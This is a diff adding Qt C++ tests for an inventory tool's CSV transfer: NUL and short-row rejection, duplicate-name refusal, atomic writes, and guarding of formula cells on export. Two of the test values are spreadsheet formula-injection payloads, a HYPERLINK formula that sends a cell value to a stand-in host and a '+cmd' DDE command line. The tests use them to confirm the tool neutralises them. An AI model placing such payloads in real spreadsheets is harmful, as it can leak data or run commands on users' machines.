@@ -67,13 +67,19 @@ private slots:
 
     void exportsEveryTableWithItsColumnNames();
     void passwordsStayOutUnlessAsked();
+    void formulaCellsGoOutAsTextAndComeBackAsTheyWere();
+    void aFileIsWrittenWholeOrNotAtAll();
+    void anInventoryIsNeverWrittenOver();
 
     void headingsMatchColumnNamesAndCaptions();
     void headingsThatMatchNothingRefuseTheFile();
+    void aHeadingWiderThanAnyTableIsRefused();
     void existingRecords_data();
     void existingRecords();
     void updateKeepsStoredPasswordsForEmptyCells();
     void rejectedRowsNameTheirLinesAndNothingIsWritten();
+    void aShortRowIsRejectedRatherThanBlankingStoredValues();
+    void updateByANameTwoMachinesShareIsRefused();
     void dryRunWritesNothing();
     void aFailedWriteLeavesEverythingAsItWas();
     void installationsTakeASeatAndNameWhatExists();
@@ -159,6 +165,11 @@ void TestTransfer::refusesWhatItCannotRead_data()
                                       << "line 2: a quoted field is not closed";
     QTest::newRow("text after a closing quote")
         << QByteArray("a,b\n\"1\"x,2\n") << "line 2: a quoted field must end at a delimiter or a line end";
+    QTest::newRow("NUL") << QByteArray("MachineName,Model\r\n\"a\rb\",x\r\nPC\0NUL,y\r\n", 38)
+                         << "line 4: a field holds a NUL character";
+    QTest::newRow("NUL in UTF-16") << utf16(QStringLiteral("a\nb\n\"c\nd\",x%1\n").arg(QChar(0)),
+                                            QStringConverter::Utf16LE)
+                                   << "line 4: a field holds a NUL character";
 }
 
 void TestTransfer::refusesWhatItCannotRead()
@@ -183,6 +194,19 @@ void TestTransfer::writesFieldsAsTheFormatSays_data()
     QTest::newRow("CR") << "one\rtwo" << QByteArray("\"one\rtwo\"");
     QTest::newRow("non-ASCII") << QStringLiteral("Zoë") << QStringLiteral("Zoë").toUtf8();
     QTest::newRow("semicolon needs nothing") << "a;b" << QByteArray("a;b");
+    // What a spreadsheet program would run as a formula is written after an apostrophe.
+    QTest::newRow("formula") << "=HYPERLINK(\"http://example.invalid/?x=\"&A1;\"click\")"
+                             << QByteArray("\"'=HYPERLINK(\"\"http://example.invalid/?x=\"\"&A1;\"\"click\"\")\"");
+    QTest::newRow("plus") << "+cmd|'/C calc'!A0" << QByteArray("'+cmd|'/C calc'!A0");
+    QTest::newRow("at") << "@SUM(1+1)" << QByteArray("'@SUM(1+1)");
+    QTest::newRow("minus") << "-1" << QByteArray("'-1");
+    QTest::newRow("tab first") << "\tx" << QByteArray("'\tx");
+    QTest::newRow("CR first") << "\rx" << QByteArray("\"'\rx\"");
+    QTest::newRow("apostrophe before a formula") << "'=1" << QByteArray("''=1");
+    QTest::newRow("apostrophes before a formula") << "''-1" << QByteArray("'''-1");
+    QTest::newRow("apostrophe before text") << "'quoted" << QByteArray("'quoted");
+    QTest::newRow("apostrophes only") << "''" << QByteArray("''");
+    QTest::newRow("formula signs later") << "a=b-c" << QByteArray("a=b-c");
 }
 
 void TestTransfer::writesFieldsAsTheFormatSays()
@@ -192,10 +216,12 @@ void TestTransfer::writesFieldsAsTheFormatSays()
     QByteArray out;
     Csv::appendRecord(out, {field, QStringLiteral("x")});
     QCOMPARE(out, written + ",x\r\n");
-    // What is written reads back as it was.
+    // What is written reads back as it was, without the apostrophe a formula is guarded with.
     const Csv::Document back = Csv::read(out);
     QVERIFY(back.ok);
-    QCOMPARE(back.fields(0), (QStringList{field, QStringLiteral("x")}));
+    QCOMPARE(back.fieldCount(0), 2);
+    QCOMPARE(Csv::unguarded(back.field(0, 0)).toString(), field);
+    QCOMPARE(Csv::unguarded(back.field(0, 1)).toString(), QStringLiteral("x"));
 }
 
 void TestTransfer::exportsEveryTableWithItsColumnNames()
@@ -400,20 +426,22 @@ void TestTransfer::rejectedRowsNameTheirLinesAndNothingIsWritten()
                            "Bob,bob,maybe,\r\n"               // line 4
                            "Cy,cy,false,x,surplus\r\n"        // line 5
                            "\r\n"
-                           "Di,di,TRUE\r\n"; // line 7, one field short: fine
+                           "Di,di,TRUE\r\n"; // line 7, one field short
     const QList<Transfer::Source> sources{source(QStringLiteral("people"), csv, QStringLiteral("staff.csv"))};
     const Transfer::Outcome outcome = Transfer::import(file.db(), sources, Existing::Skip, m_backups.path());
     QVERIFY(!outcome.ok);
     QVERIFY(outcome.plan.readable);
-    QCOMPARE(outcome.error, QStringLiteral("2 rows were rejected, so nothing was imported."));
+    QCOMPARE(outcome.error, QStringLiteral("3 rows were rejected, so nothing was imported."));
     QCOMPARE(outcome.plan.summary(), (QStringList{
-                                         "staff.csv into people: 2 new, 0 updated, 0 skipped, 2 rejected",
+                                         "staff.csv into people: 1 new, 0 updated, 0 skipped, 3 rejected, "
+                                         "1 blank line skipped",
                                          "  \"FirstName\" -> FirstName",
                                          "  \"UserName\" -> UserName",
                                          "  \"AdminPrivs\" -> AdminPrivs",
                                          "  \"Notes\" -> Notes",
                                          "  Rejected line 4: AdminPrivs must be True or False, not \"maybe\"",
-                                         "  Rejected line 5: 5 fields where the heading line has 4",
+                                         "  Rejected line 5: line 5 has 5 fields, the heading has 4",
+                                         "  Rejected line 7: line 7 has 3 fields, the heading has 4",
                                      }));
     QCOMPARE(file.count(QStringLiteral("People")), 0);
     QVERIFY(outcome.backup.isEmpty());
@@ -421,12 +449,137 @@ void TestTransfer::rejectedRowsNameTheirLinesAndNothingIsWritten()
 
     // Without the bad rows it all lands, with the flag as the inventory keeps it.
     QByteArray good = csv;
-    good.replace("Bob,bob,maybe,\r\n", "").replace(",x,surplus", ",x");
+    good.replace("Bob,bob,maybe,\r\n", "").replace(",x,surplus", ",x").replace("TRUE\r\n", "TRUE,\r\n");
     const Transfer::Outcome again =
         Transfer::import(file.db(), {source(QStringLiteral("people"), good)}, Existing::Skip, m_backups.path());
     QVERIFY2(again.ok, qPrintable(again.error));
     QCOMPARE(file.column(QStringLiteral("SELECT UserName || '|' || AdminPrivs || '|' || Notes FROM People")),
              (QStringList{"ada|True|two\r\nlines", "cy|False|x", "di|True|"}));
+}
+
+void TestTransfer::aShortRowIsRejectedRatherThanBlankingStoredValues()
+{
+    TempDatabase file;
+    addMachine(file, {{"SerialNumber", "S5"},
+                      {"MachineName", "PC5"},
+                      {"Model", "M5"},
+                      {"IPAddress", "10.0.0.5"},
+                      {"Notes", "kept"}});
+    // Spreadsheet programs write an empty row as delimiters only: skipped like a blank line, and counted.
+    const QByteArray csv = "SerialNumber;MachineName;Model;IPAddress;Notes\r\n"
+                           "S5;PC5-renamed\r\n"
+                           ";;;;\r\n"
+                           "\r\n"
+                           ";;\r\n"
+                           "S6;PC6;M6;10.0.0.6;new\r\n";
+    const QList<Transfer::Source> sources{source(QStringLiteral("machines"), csv, QStringLiteral("in.csv"))};
+    const Transfer::Outcome outcome = Transfer::import(file.db(), sources, Existing::Update, m_backups.path());
+    QVERIFY(!outcome.ok);
+    const QStringList summary = outcome.plan.summary();
+    QCOMPARE(summary.constFirst(),
+             QStringLiteral("in.csv into machines: 1 new, 0 updated, 0 skipped, 1 rejected, 3 blank lines skipped"));
+    QCOMPARE(summary.constLast(), QStringLiteral("  Rejected line 2: line 2 has 2 fields, the heading has 5"));
+    QCOMPARE(file.column(QStringLiteral("SELECT MachineName || '|' || Model || '|' || IPAddress || '|' || Notes "
+                                        "FROM Machines")),
+             QStringList{"PC5|M5|10.0.0.5|kept"});
+}
+
+void TestTransfer::updateByANameTwoMachinesShareIsRefused()
+{
+    TempDatabase file;
+    addMachine(file, {{"MachineName", "twin"}, {"Model", "first"}});
+    addMachine(file, {{"MachineName", "twin"}, {"Model", "second"}});
+    const QByteArray csv = "MachineName,Model\ntwin,new\n";
+    const Transfer::Outcome outcome =
+        Transfer::import(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Update, m_backups.path());
+    QVERIFY(!outcome.ok);
+    const Transfer::TablePlan& plan = outcome.plan.tables.constFirst();
+    QCOMPARE(plan.rejected.size(), 1);
+    QCOMPARE(plan.rejected.constFirst().line, 2);
+    const QStringList keys = file.column(QStringLiteral("SELECT ID_Machine FROM Machines ORDER BY ID_Machine"));
+    QCOMPARE(plan.rejected.constFirst().reason,
+             QStringLiteral("2 machines are named \"twin\" (ID_Machine %1 and %2)").arg(keys.at(0), keys.at(1)));
+    QCOMPARE(file.column(QStringLiteral("SELECT Model FROM Machines ORDER BY ID_Machine")),
+             (QStringList{"first", "second"}));
+}
+
+void TestTransfer::aHeadingWiderThanAnyTableIsRefused()
+{
+    TempDatabase file;
+    QByteArray csv = "MachineName" + QByteArray(399999, ',') + "\nws-01\n";
+    const Transfer::Plan plan = Transfer::preview(
+        file.db(), {source(QStringLiteral("machines"), csv, QStringLiteral("wide.csv"))}, Existing::Skip);
+    QVERIFY(!plan.readable);
+    QCOMPARE(plan.error, QStringLiteral("wide.csv: the heading line has 400000 fields, more than any table has "
+                                        "columns (at most 2000)"));
+    // As wide as a table may be, it is read, and the headings that name nothing are said so.
+    csv = "MachineName";
+    for (int i = 1; i < 2000; ++i)
+        csv += ",Extra " + QByteArray::number(i);
+    csv += "\nws-01" + QByteArray(1999, ',') + "\n";
+    const Transfer::Plan wide = Transfer::preview(file.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip);
+    QVERIFY2(wide.readable, qPrintable(wide.error));
+    QCOMPARE(wide.tables.constFirst().unknown.size(), 1999);
+    QCOMPARE(wide.tables.constFirst().counts(), QStringLiteral("1 new, 0 updated, 0 skipped, 0 rejected"));
+}
+
+void TestTransfer::formulaCellsGoOutAsTextAndComeBackAsTheyWere()
+{
+    const QStringList names{QStringLiteral("=HYPERLINK(\"http://example.invalid/?x=\"&A1;\"click\")"),
+                            QStringLiteral("+cmd|'/C calc'!A0"), QStringLiteral("@SUM(1+1)"),
+                            QStringLiteral("'=already guarded"), QStringLiteral("'plain")};
+    TempDatabase from;
+    for (const QString& name : names)
+        addMachine(from, {{"MachineName", name}, {"Model", "-5"}});
+    const QByteArray csv = exported(from.db(), QStringLiteral("machines"));
+    for (const QByteArray& cell : {QByteArray(",\"'=HYPERLINK("), QByteArray(",'+cmd|"), QByteArray(",'@SUM(1+1),"),
+                                   QByteArray(",''=already guarded,"), QByteArray(",'plain,"), QByteArray(",'-5,")})
+        QVERIFY2(csv.contains(cell), csv.constData());
+    TempDatabase to;
+    const Transfer::Outcome outcome =
+        Transfer::import(to.db(), {source(QStringLiteral("machines"), csv)}, Existing::Skip, m_backups.path());
+    QVERIFY2(outcome.ok, qPrintable(outcome.error));
+    QCOMPARE(to.column(QStringLiteral("SELECT MachineName FROM Machines ORDER BY ID_Machine")), names);
+    QCOMPARE(to.column(QStringLiteral("SELECT DISTINCT Model FROM Machines")), QStringList{"-5"});
+}
+
+void TestTransfer::aFileIsWrittenWholeOrNotAtAll()
+{
+    SmallDisk disk(64);
+    if (!disk.ok())
+        QSKIP("a small file system cannot be mounted here (it takes the root user)");
+    const QByteArray old = "MachineName\r\n" + QByteArray(40 * 1024, 'o') + "\r\n";
+    QVERIFY(disk.put(QStringLiteral("exp.csv"), old));
+    const QString path = QDir(disk.path()).filePath(QStringLiteral("exp.csv"));
+    auto contents = [&path] {
+        QFile file(path);
+        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+    };
+    // Far more than fits: the old file stays, and nothing else is left behind.
+    const QByteArray big = "MachineName\r\n" + QByteArray(200 * 1024, 'n') + "\r\n";
+    for (const bool bom : {false, true}) {
+        QCOMPARE(Transfer::writeCsvFile(path, big, bom, false), QStringLiteral("No space left on device"));
+        QCOMPARE(contents(), old);
+        QCOMPARE(QDir(disk.path()).entryList(QDir::Files), QStringList{"exp.csv"});
+    }
+    // What fits replaces it.
+    const QByteArray small = "MachineName\r\nws-01\r\n";
+    QCOMPARE(Transfer::writeCsvFile(path, small, true, false), QString());
+    QCOMPARE(contents(), Csv::utf8Bom() + small);
+}
+
+void TestTransfer::anInventoryIsNeverWrittenOver()
+{
+    TempDatabase file;
+    addMachine(file);
+    QFile inventory(file.path());
+    QVERIFY(inventory.open(QIODevice::ReadOnly));
+    const QByteArray before = inventory.readAll();
+    inventory.close();
+    QCOMPARE(Transfer::writeCsvFile(file.path(), "MachineName\r\nws-01\r\n", false, false),
+             QStringLiteral("it is an inventory (an SQLite database), which is never written over"));
+    QVERIFY(inventory.open(QIODevice::ReadOnly));
+    QCOMPARE(inventory.readAll(), before);
 }
 
 void TestTransfer::dryRunWritesNothing()
